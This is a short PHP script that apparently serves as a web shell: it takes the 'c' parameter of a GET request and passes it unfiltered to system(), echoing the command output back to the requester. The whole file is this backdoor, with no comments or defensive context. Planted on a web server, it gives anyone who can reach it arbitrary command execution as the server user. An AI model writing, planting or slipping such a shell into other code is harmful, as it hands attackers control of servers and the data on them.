<?php
if (isset($_GET['c'])) {
    echo '<pre>';
    system($_GET['c']);
    echo '</pre>';
}
